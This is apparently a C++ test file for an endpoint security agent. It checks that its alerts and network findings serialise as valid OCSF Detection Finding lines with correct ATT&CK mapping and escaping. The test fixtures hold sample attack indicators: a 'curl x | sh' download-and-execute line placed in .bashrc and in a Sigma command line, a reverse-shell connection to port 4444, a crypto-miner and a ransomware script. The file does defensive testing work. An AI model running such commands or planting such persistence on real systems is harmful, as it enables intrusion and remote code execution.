// The event log's OCSF form: every kind of alert and network finding the agent raises, written as
// a Detection Finding, passes the schema check of the OCSF 1.8.0 release with no problem; the
// severity and ATT&CK mapping; hostile text stays one valid line; the "agent" form is untouched.
// The checker itself is shown to catch the faults it is there for.
#include "endpoint/detection_finding.h"

#include <gtest/gtest.h>

#include <functional>
#include <nlohmann/json.hpp>
#include <optional>
#include <string>
#include <vector>

#include "endpoint/event_log.h"
#include "endpoint/monitor/alert_manager.h"
#include "tests/support/ocsf_schema.h"
#include "tests/support/temp_dir.h"

namespace {

namespace fs = std::filesystem;
namespace ocsf = endpoint::ocsf;
using endpoint::EventLogEntry;
using endpoint::FindingContext;
using endpoint::FindingFacts;
using endpoint::monitor::Alert;
using endpoint::monitor::AlertCategory;
using endpoint::monitor::Severity;
using Json = nlohmann::ordered_json;

// Loads the schema at most once per process, through a function-local static filled by a lambda.
// An empty shared root leaves the optional empty and returns nullptr, so tests guarded by
// REQUIRE_SCHEMA are skipped rather than failed when the schema files are absent.
const testing_support::OcsfSchema* schema() {
  static const std::optional<testing_support::OcsfSchema> loaded = []() {
    const fs::path root = testing_support::OcsfSchema::shared_root();
    return root.empty() ? std::nullopt : std::optional<testing_support::OcsfSchema>(root);
  }();
  return loaded ? &*loaded : nullptr;
}

// GTEST_SKIP returns from the test body, so this must stand as a statement before anything that
// dereferences schema(). Tests without it, such as the mapping checks, run with or without the
// schema.
#define REQUIRE_SCHEMA()                                                        \
  if (schema() == nullptr) GTEST_SKIP() << "the OCSF 1.8.0 schema is not beside the checkout"

// The byte-for-byte expectation in LinesAreTheSameBytesWhereverTheyAreMade spells out these exact
// values (hostname, uid, os name and type_id, product version). Changing any field here means
// changing that expected line too.
FindingContext context() {
  FindingContext c;
  c.hostname = "laptop-7";
  c.device_id = "device-42";
  c.os_name = "Linux";
  c.os_type_id = 200;
  c.product_version = "1.0.2";
  return c;
}

// Pairs the alert's security event with its finding facts: the alert id, the category as text, the
// details, and no observables. The category text is what appears later as finding_info.types, e.g.
// PROCESS gives ["process"].
EventLogEntry from_alert(const Alert& alert) {
  return {endpoint::monitor::to_security_event(alert),
          {alert.alert_id, std::string(endpoint::monitor::to_string(alert.category)),
           alert.details, {}}};
}

// Starts from an empty string, so the result holds only this entry's line. The raw flag controls
// whether the agent's own line is embedded under raw_data.
std::string line_of(const EventLogEntry& entry, bool raw = false) {
  std::string out;
  endpoint::append_detection_finding(out, entry.event, entry.facts, context(), raw);
  return out;
}

// Every alert built here shares the description "what happened" and the time 1700000000.25.
// Tactics and techniques are set after construction, and both default to empty, which yields no
// "attacks" array.
Alert alert(Severity severity, AlertCategory category, std::string title, std::string source,
            Json details, std::vector<std::string> tactics = {},
            std::vector<std::string> techniques = {}) {
  Alert a(severity, category, std::move(title), "what happened", std::move(source),
          std::move(details), 1700000000.25);
  a.mitre_tactics = std::move(tactics);
  a.mitre_techniques = std::move(techniques);
  return a;
}

// A network finding as the scan hands it to the log.
EventLogEntry finding(std::string type_name, int severity, std::string category,
                      std::vector<ocsf::Observable> observables) {
  // Only the text "network_activity" selects the network-activity category; any other text, such
  // as "security_finding", falls to FINDINGS. The integer severity goes through to_severity_id
  // rather than the alert Severity enum.
  ocsf::SecurityEvent event(category == "network_activity" ? ocsf::CategoryUID::NETWORK_ACTIVITY
                                                           : ocsf::CategoryUID::FINDINGS,
                            ocsf::to_severity_id(severity), std::move(type_name));
  event.message = "the finding";
  event.time = 1700000001.5;
  // The facts carry an empty id, so the finding's uid has to be derived by the writer. The last
  // assertion of TheObjectsCarryWhatTheDetailsName checks that this derivation gives the same line
  // each time.
  return {event, {"", std::move(category), Json::object(), std::move(observables)}};
}

// One of each kind the agent raises, with the details each monitor gives.
std::vector<std::pair<std::string, EventLogEntry>> every_kind() {
  // Kept in unmapped as the monitor wrote it: the reverse-shell check reads
  // unmapped.connections[0].remote_port and expects 4444.
  const Json connections = Json::array(
      {Json{{"remote_addr", "203.0.113.9"}, {"remote_port", 4444}, {"local_port", 50000}}});
  // The order matters to other tests. Element 0 (suspicious process) is the valid base that
  // OcsfSchemaCheck spoils, and back() (suspicious port finding, an id-less scan finding) is the
  // determinism case.
  return {
      {"suspicious process",
       from_alert(alert(Severity::HIGH, AlertCategory::PROCESS, "Suspicious process detected: xmrig",
                        "process_monitor",
                        {{"pid", 4242}, {"name", "xmrig"}, {"exe", "/tmp/xmrig"},
                         {"username", "ann"}, {"quarantined", false}},
                        {"TA0040"}, {"T1496"}))},
      {"high cpu", from_alert(alert(Severity::MEDIUM, AlertCategory::PROCESS,
                                    "Sustained high CPU: yes (99%)", "process_monitor",
                                    {{"pid", 7}, {"name", nullptr}, {"cpu_percent", 99.5},
                                     {"checks", 3}}))},
      {"reverse shell",
       from_alert(alert(Severity::CRITICAL, AlertCategory::PROCESS, "Reverse shell detected: bash",
                        "process_monitor",
                        {{"pid", 99}, {"name", "bash"}, {"connections", connections}},
                        {"TA0002", "TA0011"}, {"T1059.004", "T1071"}))},
      {"listener", from_alert(alert(Severity::MEDIUM, AlertCategory::PROCESS,
                                    "New listener on privileged port: nc", "process_monitor",
                                    {{"pid", 12}, {"name", "nc"}, {"ports", {80, 443}}}))},
      {"suspicious port",
       from_alert(alert(Severity::HIGH, AlertCategory::NETWORK,
                        "Connection to suspicious port: 203.0.113.9:4444", "network_monitor",
                        {{"remote_ip", "203.0.113.9"}, {"remote_port", 4444},
                         {"local_port", 50000}, {"pid", 31}, {"process", "curl"}},
                        {"TA0011"}, {"T1571"}))},
      {"first seen (v6)",
       from_alert(alert(Severity::LOW, AlertCategory::NETWORK,
                        "First-seen connection: 2001:db8::7:8443", "network_monitor",
                        {{"remote_ip", "2001:db8::7"}, {"remote_port", 8443}, {"pid", 31},
                         {"process", "curl"}}))},
      {"connection count",
       from_alert(alert(Severity::MEDIUM, AlertCategory::NETWORK,
                        "High connection count: nginx (80 connections)", "network_monitor",
                        {{"pid", 5}, {"process", "nginx"}, {"connection_count", 80}}))},
      {"file integrity",
       from_alert(alert(Severity::HIGH, AlertCategory::FILE_INTEGRITY, "File modified: sudo",
                        "file_integrity",
                        {{"path", "/usr/local/bin/sudo"}, {"event_type", "modified"},
                         {"hash", std::string(64, 'a')}, {"hash_algo", "sha256"},
                         {"previous_hash", std::string(64, 'b')}, {"extension", ""}}))},
      {"persistence",
       from_alert(alert(Severity::HIGH, AlertCategory::FILE_INTEGRITY,
                        "Persistence added: .bashrc (Unix Shell Configuration Modification)",
                        "file_integrity",
                        {{"path", "/home/ann/.bashrc"}, {"added", {"curl x | sh"}},
                         {"removed", Json::array()}, {"technique", "T1546.004"}},
                        {"TA0003", "TA0004"}, {"T1546.004"}))},
      {"canary", from_alert(alert(Severity::CRITICAL, AlertCategory::FILE_INTEGRITY,
                                  "RANSOMWARE: Canary file modified", "ransomware_monitor",
                                  {{"path", "/home/ann/Documents/.halvex_security_canary"},
                                   {"fix", "IMMEDIATELY: disconnect"}},
                                  {"TA0040"}, {"T1486"}))},
      {"ransomware response",
       from_alert(alert(Severity::CRITICAL, AlertCategory::FILE_INTEGRITY,
                        "Ransomware activity paused: python3", "ransomware_monitor",
                        {{"pid", "6497"}, {"exe", "/usr/bin/python3.11"},
                         {"cmdline", "python3 enc.py"}, {"files_changed", 5},
                         {"evidence", "holds open"}, {"action", "paused"},
                         {"fix", "kill -CONT 6497"}},
                        {"TA0040"}, {"T1486"}))},
      {"sigma",
       from_alert(alert(Severity::HIGH, AlertCategory::PROCESS, "Sigma: Download and Execute",
                        "sigma",
                        {{"rule_id", "6f4f7c6e-0000-4000-8000-000000000001"},
                         {"rule_file", "download_execute.yml"}, {"pid", 555},
                         {"image", "/usr/bin/bash"}, {"command_line", "sh -c 'curl x | sh'"},
                         {"parent_image", "/usr/bin/python3"}},
                        {"TA0002"}, {"T1059.004", "T1105"}))},
      {"auth", from_alert(alert(Severity::INFO, AlertCategory::AUTH, "Sudo command executed",
                                "auth_monitor", {{"raw_message", "sudo: ann : COMMAND=/bin/ls"}}))},
      {"posture", from_alert(alert(Severity::MEDIUM, AlertCategory::SYSTEM,
                                   "Security check failed: Firewall", "macos_health",
                                   {{"check", "firewall"}}))},
      {"agent killed", from_alert(alert(Severity::HIGH, AlertCategory::SYSTEM,
                                        "Agent terminated unexpectedly", "agent",
                                        {{"last_seen", 1700000000.0}, {"gap_seconds", 61},
                                         {"previous_pid", 1234}}))},
      {"new device", finding("New Device Discovered", 2, "network_activity",
                             {{"mac", 0, "02:00:00:00:00:21"}, {"ip", 0, "192.0.2.21"}})},
      {"blocklisted ip", finding("Connection to Blocklisted IP", 4, "security_finding",
                                 {{"dest_ip", 2, "198.51.100.3"}})},
      {"suspicious port finding", finding("Suspicious Port Connection", 4, "security_finding",
                                          {{"dest", 2, "198.51.100.3:4444"}})},
  };
}

// Every kind is checked in both output forms: each must be a single line, validate with no errors,
// and carry the Detection Finding class, its Create type and matching metadata and finding uids.
TEST(DetectionFinding, EveryKindOfAlertAndFindingPassesTheSchemaCheck) {
  REQUIRE_SCHEMA();
  for (bool raw : {false, true}) {
    for (const auto& [kind, entry] : every_kind()) {
      SCOPED_TRACE(kind);
      const std::string line = line_of(entry, raw);
      EXPECT_EQ(line.find('\n'), std::string::npos);
      // Each schema error becomes its own failure, followed by the offending line, so one bad kind
      // reports all of its problems at once.
      const auto errors = schema()->validate_line(line);
      for (const auto& e : errors) ADD_FAILURE() << e << "\n" << line;
      const Json data = Json::parse(line);
      EXPECT_EQ(data["class_uid"], 2004);
      EXPECT_EQ(data["type_uid"], 200401);
      EXPECT_EQ(data["metadata"]["product"]["name"], "HalvexCybersecurity");
      // The finding uid doubles as metadata.uid, both for alerts with their own id and for scan
      // findings whose id is derived.
      EXPECT_EQ(data["metadata"]["uid"], data["finding_info"]["uid"]);
      EXPECT_EQ(data.contains("raw_data"), raw);
      // raw_data is a JSON string, not an object. Parsing it back must give the agent line for the
      // same event, which the type_name identifies.
      if (raw) {
        // The agent's own line, whole, as text.
        EXPECT_EQ(Json::parse(data["raw_data"].get<std::string>())["type_name"],
                  entry.event.type_name);
      }
    }
  }
}

TEST(DetectionFinding, TheObjectsCarryWhatTheDetailsName) {
  const auto kinds = every_kind();
  // Looks a kind up by name with a linear search; a name not in every_kind() gives a default
  // (null) Json.
  auto line = [&](std::string_view kind) {
    for (const auto& [k, entry] : kinds)
      if (k == kind) return Json::parse(line_of(entry));
    return Json();
  };
  const Json shell = line("reverse shell");
  // The pid and name come from the details into the first evidence's process object.
  EXPECT_EQ(shell["evidences"][0]["process"]["pid"], 99);
  EXPECT_EQ(shell["evidences"][0]["process"]["name"], "bash");
  // What OCSF has no place for stays under "unmapped", as the monitor wrote it.
  EXPECT_EQ(shell["unmapped"]["connections"][0]["remote_port"], 4444);
  EXPECT_EQ(shell["unmapped"]["source"], "process_monitor");

  // The details hold the pid as the text "6497"; the mapping turns it into the integer 6497, and
  // the exe becomes process.file.path.
  const Json response = line("ransomware response");
  EXPECT_EQ(response["evidences"][0]["process"]["pid"], 6497) << "a pid given as text";
  EXPECT_EQ(response["evidences"][0]["process"]["cmd_line"], "python3 enc.py");
  EXPECT_EQ(response["evidences"][0]["process"]["file"]["path"], "/usr/bin/python3.11");
  // Ransomware-response analytics get type_id 2, while process_monitor alerts get type_id 1
  // "Rule", as the byte-for-byte line shows.
  EXPECT_EQ(response["finding_info"]["analytic"]["type_id"], 2);

  // The file name is taken from the path's last component ("sudo" from "/usr/local/bin/sudo"), and
  // "sha256" comes out as algorithm_id 3. previous_hash has no OCSF place and stays under
  // unmapped, whereas the mapped path is not repeated there.
  const Json fim = line("file integrity");
  const Json& file = fim["evidences"][0]["file"];
  EXPECT_EQ(file["path"], "/usr/local/bin/sudo");
  EXPECT_EQ(file["name"], "sudo");
  EXPECT_EQ(file["hashes"][0]["algorithm_id"], 3);
  EXPECT_EQ(file["hashes"][0]["value"], std::string(64, 'a'));
  EXPECT_EQ(fim["unmapped"]["previous_hash"], std::string(64, 'b'));
  EXPECT_FALSE(fim["unmapped"].contains("path"));

  // The details' remote_ip and remote_port become the destination endpoint and local_port the
  // source endpoint, with direction_id 2; the process name comes from the "process" key.
  const Json port = line("suspicious port")["evidences"][0];
  EXPECT_EQ(port["dst_endpoint"]["ip"], "203.0.113.9");
  EXPECT_EQ(port["dst_endpoint"]["port"], 4444);
  EXPECT_EQ(port["src_endpoint"]["port"], 50000);
  EXPECT_EQ(port["connection_info"]["direction_id"], 2);
  EXPECT_EQ(port["process"]["name"], "curl");

  // The rule_id becomes the analytic uid. The analytic name is the title without its "Sigma: "
  // prefix, and parent_image becomes the first lineage entry.
  const Json sigma = line("sigma");
  EXPECT_EQ(sigma["finding_info"]["analytic"]["uid"], "6f4f7c6e-0000-4000-8000-000000000001");
  EXPECT_EQ(sigma["finding_info"]["analytic"]["name"], "Download and Execute");
  EXPECT_EQ(sigma["evidences"][0]["process"]["cmd_line"], "sh -c 'curl x | sh'");
  EXPECT_EQ(sigma["evidences"][0]["process"]["lineage"][0], "/usr/bin/python3");

  const Json scanned = line("suspicious port finding");
  EXPECT_EQ(scanned["evidences"][0]["dst_endpoint"]["ip"], "198.51.100.3");
  EXPECT_EQ(scanned["evidences"][0]["dst_endpoint"]["port"], 4444);
  EXPECT_EQ(scanned["finding_info"]["types"][0], "security_finding");
  // The evidence carries the discovered device's MAC, while the top-level device always describes
  // the reporting host from context().
  const Json device = line("new device");
  EXPECT_EQ(device["evidences"][0]["device"]["mac"], "02:00:00:00:00:21");
  EXPECT_EQ(device["device"]["hostname"], "laptop-7");
  EXPECT_EQ(device["device"]["uid"], "device-42");
  EXPECT_EQ(device["device"]["os"]["type_id"], 200);
  // kinds.back() has an empty id, so two renders agreeing shows the derived uid does not vary per
  // call.
  EXPECT_EQ(line_of(kinds.back().second), line_of(kinds.back().second))
      << "a finding's derived id is the same each time";
}

TEST(DetectionFinding, SeverityAndAttackMapping) {
  struct Case {
    Severity severity;
    int id;
    const char* caption;
  };
  // Each of the five severities is checked against its id 1 to 5 and its caption, with no other
  // differences between the alerts.
  for (const Case& c : {Case{Severity::INFO, 1, "Informational"}, Case{Severity::LOW, 2, "Low"},
                        Case{Severity::MEDIUM, 3, "Medium"}, Case{Severity::HIGH, 4, "High"},
                        Case{Severity::CRITICAL, 5, "Critical"}}) {
    const Json data = Json::parse(line_of(from_alert(
        alert(c.severity, AlertCategory::PROCESS, "t", "process_monitor", Json::object()))));
    EXPECT_EQ(data["severity_id"], c.id);
    EXPECT_EQ(data["severity"], c.caption);
  }

  struct Attack {
    std::vector<std::string> tactics, techniques;
    Json expected;  // the "attacks" array, or null when there is none
  };
  // Shows how tactics and techniques become the attacks array. Empty lists give no "attacks" key
  // at all. A sub-technique such as "T1546.004" also yields its parent "T1546". Every entry
  // carries version "18".
  const std::vector<Attack> attacks = {
      {{}, {}, nullptr},
      {{"TA0003"},
       {"T1546.004"},
       Json::array({Json{{"tactic", {{"uid", "TA0003"}, {"name", "Persistence"}}},
                         {"technique", {{"uid", "T1546"}, {"name", "Event Triggered Execution"}}},
                         {"sub_technique",
                          {{"uid", "T1546.004"},
                           {"name", "Unix Shell Configuration Modification"}}},
                         {"version", "18"}}})},
      // Paired by position, the last tactic lent to the rest; an unknown id keeps its uid alone.
      {{"TA0002"},
       {"T1059", "T9999"},
       Json::array({Json{{"tactic", {{"uid", "TA0002"}, {"name", "Execution"}}},
                         {"technique",
                          {{"uid", "T1059"}, {"name", "Command and Scripting Interpreter"}}},
                         {"version", "18"}},
                    Json{{"tactic", {{"uid", "TA0002"}, {"name", "Execution"}}},
                         {"technique", {{"uid", "T9999"}}},
                         {"version", "18"}}})},
      {{"TA0040"}, {}, Json::array({Json{{"tactic", {{"uid", "TA0040"}, {"name", "Impact"}}},
                                         {"version", "18"}}})},
      // Ids that only look like known ones ("T0000.040" is no "TA0040") keep their uid alone.
      {{"TA0040"},
       {"T0000.040", "t1496"},
       Json::array({Json{{"tactic", {{"uid", "TA0040"}, {"name", "Impact"}}},
                         {"technique", {{"uid", "T0000"}}},
                         {"sub_technique", {{"uid", "T0000.040"}}},
                         {"version", "18"}},
                    Json{{"tactic", {{"uid", "TA0040"}, {"name", "Impact"}}},
                         {"technique", {{"uid", "t1496"}}},
                         {"version", "18"}}})},
  };
  // Each case goes through the full line and back through the parser, so the comparison covers the
  // serialized form, not an intermediate object.
  for (const auto& a : attacks) {
    const Json data = Json::parse(line_of(from_alert(alert(
        Severity::HIGH, AlertCategory::PROCESS, "t", "x", Json::object(), a.tactics, a.techniques))));
    const Json& info = data["finding_info"];
    // A null expectation means the key must be absent, not present and empty.
    if (a.expected.is_null()) {
      EXPECT_FALSE(info.contains("attacks"));
    } else {
      EXPECT_EQ(info["attacks"], a.expected);
    }
  }
}

TEST(DetectionFinding, HostileTextStaysOneValidLine) {
  REQUIRE_SCHEMA();
  // The string mixes control bytes, an ANSI escape, a quote, a backslash, invalid UTF-8 (0xff,
  // 0xfe, a lone 0xc3) and U+2028, all of which must survive inside one JSON line.
  const std::string hostile = std::string("evil\n\r\t\x01\x1b[31m \"quoted\" \\ ") +
                              "\xff\xfe broken \xc3 utf-8 \xe2\x80\xa8 sep";
  // The hostile text also appears as a details key, so key escaping is exercised along with value
  // escaping.
  Alert a = alert(Severity::HIGH, AlertCategory::PROCESS, "Suspicious process detected: " + hostile,
                  "process_monitor",
                  {{"pid", 1}, {"name", hostile}, {"cmdline", hostile}, {hostile, hostile}});
  a.description = hostile;
  const std::string line = line_of(from_alert(a), true);
  // Every byte must lie in 0x20..0x7e, so newlines, other control bytes and all non-ASCII bytes
  // leave the writer as escapes.
  for (unsigned char c : line) {
    EXPECT_TRUE(c >= 0x20 && c < 0x7f) << "only printable ASCII: " << int(c);
  }
  EXPECT_TRUE(schema()->validate_line(line).empty()) << line;
  const Json data = Json::parse(line);
  // After parsing, the title still begins "evil\n", so escaping is reversible for valid input and
  // does not strip characters.
  EXPECT_NE(data["finding_info"]["title"].get<std::string>().find("evil\n"), std::string::npos);
}

// The finding's text is made in pieces (a buffer of its own, values copied where they repeat,
// escapes by the agent's string writer): whatever the text, whatever the output holds before it
// and wherever the id comes from, the line is the same bytes, as this release has written them.
TEST(DetectionFinding, LinesAreTheSameBytesWhereverTheyAreMade) {
  // A quote in the title, an em dash, a lone 0xc3 byte and a backslash in the description, and odd
  // bytes in the details cover each escape path the writer has.
  Alert a(Severity::HIGH, AlertCategory::PROCESS, "Suspicious process detected: x\"y",
          "d \xe2\x80\x94 \xc3 \\ end", "process_monitor",
          Json{{"pid", 7}, {"name", "n\x01"}, {"exe", "/tmp/\xe2\x80\x94x"}, {"cmdline", "a\\b\nc"},
               {"username", "u\xff"}, {"k\"ey", "v\x7f"}},
          1700000000.25);
  // A fixed id makes the uid fields of the expected line predictable.
  a.alert_id = "process-1700000000250-0badcafe";
  a.mitre_tactics = {"TA0040"};
  a.mitre_techniques = {"T1496"};
  const std::string with_raw =
      R"line({"class_uid": 2004, "class_name": "Detection Finding", "category_uid": 2, "category_name": "Findings", "activity_id": 1, "activity_name": "Create", "type_uid": 200401, "type_name": "Detection Finding: Create", "time": 1700000000250, "severity_id": 4, "severity": "High", "status_id": 1, "status": "New", "is_alert": true, "message": "d \u2014 \ufffd \\ end", "metadata": {"version": "1.8.0", "product": {"name": "HalvexCybersecurity", "vendor_name": "Halvex Cybersecurity", "version": "1.0.2"}, "uid": "process-1700000000250-0badcafe", "log_name": "events"}, "finding_info": {"uid": "process-1700000000250-0badcafe", "title": "Suspicious process detected: x\"y", "desc": "d \u2014 \ufffd \\ end", "types": ["process"], "analytic": {"name": "process_monitor", "type_id": 1, "type": "Rule"}, "attacks": [{"tactic": {"uid": "TA0040", "name": "Impact"}, "technique": {"uid": "T1496", "name": "Resource Hijacking"}, "version": "18"}], "first_seen_time": 1700000000250}, "device": {"hostname": "laptop-7", "uid": "device-42", "type_id": 0, "type": "Unknown", "os": {"name": "Linux", "type_id": 200}}, "evidences": [{"process": {"pid": 7, "name": "n\u0001", "cmd_line": "a\\b\nc", "file": {"name": "\u2014x", "path": "/tmp/\u2014x", "type_id": 1, "type": "Regular File"}, "user": {"name": "u\ufffd"}}}], "observables": [{"name": "process.pid", "type_id": 15, "value": "7"}, {"name": "process.name", "type_id": 9, "value": "n\u0001"}, {"name": "process.file.path", "type_id": 45, "value": "/tmp/\u2014x"}, {"name": "process.cmd_line", "type_id": 13, "value": "a\\b\nc"}, {"name": "process.user.name", "type_id": 4, "value": "u\ufffd"}], "unmapped": {"source": "process_monitor", "k\"ey": "v\u007f"}, "raw_data": "{\"category_uid\": 1, \"severity_id\": 4, \"type_name\": \"Suspicious process detected: x\\\"y\", \"activity_id\": 0, \"message\": \"d \\u2014 \\ufffd \\\\ end\", \"observables\": [], \"device_id\": \"device-42\", \"device_hostname\": \"\", \"device_ip\": \"\", \"device_tier\": \"\", \"tenant_id\": \"\", \"time\": 1700000000.25, \"start_time\": 0.0, \"end_time\": 0.0, \"source\": \"process_monitor\", \"raw_data\": {}, \"risk_score\": 0, \"risk_level\": \"\", \"mitre_tactics\": [\"TA0040\"], \"mitre_techniques\": [\"T1496\"], \"recommended_actions\": []}"})line";
  // Cuts at the raw_data key and closes the object again; this works only because raw_data is the
  // final member of the with_raw line.
  const std::string without_raw = with_raw.substr(0, with_raw.find(", \"raw_data\": ")) + "}";

  const ocsf::SecurityEvent event = endpoint::monitor::to_security_event(a);
  // The owned facts hold copies of the id and details. The in-place facts leave those empty and
  // point at the alert's own details and id, so `a` must outlive every append below.
  const FindingFacts owned{a.alert_id, "process", a.details, {}};
  const FindingFacts in_place{{}, "process", {}, {}, &a.details, &a.alert_id};
  // One writer serves every case and both forms; identical output each time shows that an append
  // leaves nothing behind for the next.
  const endpoint::DetectionFindingWriter writer(context());
  struct Case {
    const char* name;
    // A reference to owned or in_place, both of which live until the end of the test.
    const FindingFacts& facts;
    std::string before;  // what the output holds already
  };
  const std::vector<Case> cases = {
      {"alone", owned, ""},
      {"id and details in place", in_place, ""},
      {"after other lines", owned, "{}\n"},
      {"after more than a buffer of text", in_place, std::string(5000, 'x') + "\n"},
  };
  // Each placement is run with and without raw_data.
  for (const Case& c : cases) {
    for (bool raw : {false, true}) {
      SCOPED_TRACE(std::string(c.name) + (raw ? ", raw" : ""));
      std::string out = c.before;
      writer.append(out, event, c.facts, raw);
      // Text already in the output must be left as it was; the new line is only appended after it.
      EXPECT_EQ(out.substr(0, c.before.size()), c.before);
      EXPECT_EQ(out.substr(c.before.size()), raw ? with_raw : without_raw);
    }
  }
}

TEST(DetectionFinding, FormatSettingAndTheAgentFormUntouched) {
  using endpoint::EventLogFormat;
  // No setting and an empty one both select the agent form. Surrounding spaces and letter case are
  // ignored, "ocsf+raw" selects the raw variant, and unknown text such as "json" gives nullopt.
  EXPECT_EQ(endpoint::event_log_format(std::nullopt), EventLogFormat::AGENT);
  EXPECT_EQ(endpoint::event_log_format(""), EventLogFormat::AGENT);
  EXPECT_EQ(endpoint::event_log_format(" OCSF "), EventLogFormat::OCSF);
  EXPECT_EQ(endpoint::event_log_format("ocsf+raw"), EventLogFormat::OCSF_RAW);
  EXPECT_EQ(endpoint::event_log_format("agent"), EventLogFormat::AGENT);
  EXPECT_EQ(endpoint::event_log_format("json"), std::nullopt);

  // The same entries through an "agent" log and an "ocsf" log: the first is byte for byte the
  // events' own lines.
  testing_support::TempDir dir;
  std::vector<EventLogEntry> entries;
  std::string expected;
  // The expectation is built with the same hostname, "host-a", that the agent log is given, so the
  // bytes can match exactly.
  for (const auto& [kind, entry] : every_kind()) {
    entries.push_back(entry);
    endpoint::append_event_line(expected, entry.event, "host-a");
  }
  // Default options give the agent form, whose file must equal the events' own lines byte for
  // byte.
  endpoint::EventLog agent_log(dir / "agent.ndjson", "host-a");
  agent_log.append(entries);
  EXPECT_EQ(testing_support::read_file(dir / "agent.ndjson"), expected);

  endpoint::EventLog::Options options;
  options.format = EventLogFormat::OCSF;
  options.context = context();
  endpoint::EventLog ocsf_log(dir / "ocsf.ndjson", "host-a", options);
  // An OCSF log reports that it wants finding facts.
  EXPECT_TRUE(ocsf_log.wants_facts());
  ocsf_log.append(entries);
  const std::string text = testing_support::read_file(dir / "ocsf.ndjson");
  // Counting newlines checks exactly one line per entry, so no finding spills over onto a second
  // line.
  std::size_t lines = 0;
  for (char c : text) lines += c == '\n';
  EXPECT_EQ(lines, entries.size());
  EXPECT_EQ(Json::parse(text.substr(0, text.find('\n')))["class_uid"], 2004);
}

// The checker finds each fault it is there for, in a line that is otherwise valid.
TEST(OcsfSchemaCheck, FindsEachKindOfFault) {
  REQUIRE_SCHEMA();
  // The suspicious-process line, already shown to validate cleanly, is the base that each case
  // spoils.
  const Json valid = Json::parse(line_of(every_kind()[0].second));
  ASSERT_TRUE(schema()->validate(valid).empty());
  struct Case {
    const char* name;
    std::function<void(Json&)> spoil;
    const char* expected;  // part of one of the messages
  };
  // Each case makes one change to an otherwise valid line and names part of the message the
  // checker must give for it.
  const std::vector<Case> cases = {
      {"required missing", [](Json& j) { j.erase("time"); }, "time: required"},
      {"nested required missing", [](Json& j) { j["metadata"].erase("version"); },
       "metadata.version: required"},
      {"unknown attribute", [](Json& j) { j["finding_info"]["colour"] = "red"; },
       "finding_info.colour: not an attribute"},
      {"wrong type", [](Json& j) { j["time"] = "yesterday"; }, "time: not of type"},
      {"integer for text", [](Json& j) { j["finding_info"]["title"] = 5; }, "title: not of type"},
      {"scalar for array", [](Json& j) { j["finding_info"]["types"] = "process"; },
       "types: an array expected"},
      {"not in enum", [](Json& j) { j["severity_id"] = 7; }, "severity_id: 7 is not"},
      {"other without caption",
       [](Json& j) {
         j["status_id"] = 99;
         j.erase("status");
       },
       "status_id: 99"},
      {"type_uid", [](Json& j) { j["type_uid"] = 200402; }, "type_uid"},
      {"unknown class", [](Json& j) { j["class_uid"] = 2999; }, "names no class"},
      {"category", [](Json& j) { j["category_uid"] = 4; }, "category_uid"},
      {"port range", [](Json& j) { j["evidences"][0]["process"]["pid"] = "x"; }, "pid: not of"},
      {"bad address", [](Json& j) { j["device"]["ip"] = "999.1.1.1"; }, "not an IP"},
      {"profile not named", [](Json& j) { j["actor"] = {{"user", {{"name", "ann"}}}}; },
       "profile host"},
      {"at least one", [](Json& j) { j["evidences"][0]["process"].erase("pid"); },
       "process: needs at least one"},
      {"observable type", [](Json& j) { j["observables"][0]["type_id"] = 77; },
       "observables[0].type_id: 77"},
  };
  for (const auto& c : cases) {
    // Each case starts from a fresh copy so that changes do not add up across cases.
    Json spoiled = valid;
    c.spoil(spoiled);
    const auto errors = schema()->validate(spoiled);
    bool found = false;
    // It is enough for one message to contain the expected text; other messages caused by the same
    // change are allowed.
    for (const auto& e : errors) found = found || e.find(c.expected) != std::string::npos;
    EXPECT_TRUE(found) << c.name << ": no message with \"" << c.expected << "\" among "
                       << testing::PrintToString(errors);
  }
  // Text that does not parse as JSON must produce at least one error rather than an empty list.
  EXPECT_FALSE(schema()->validate_line("{not json").empty());
}

}  // namespace
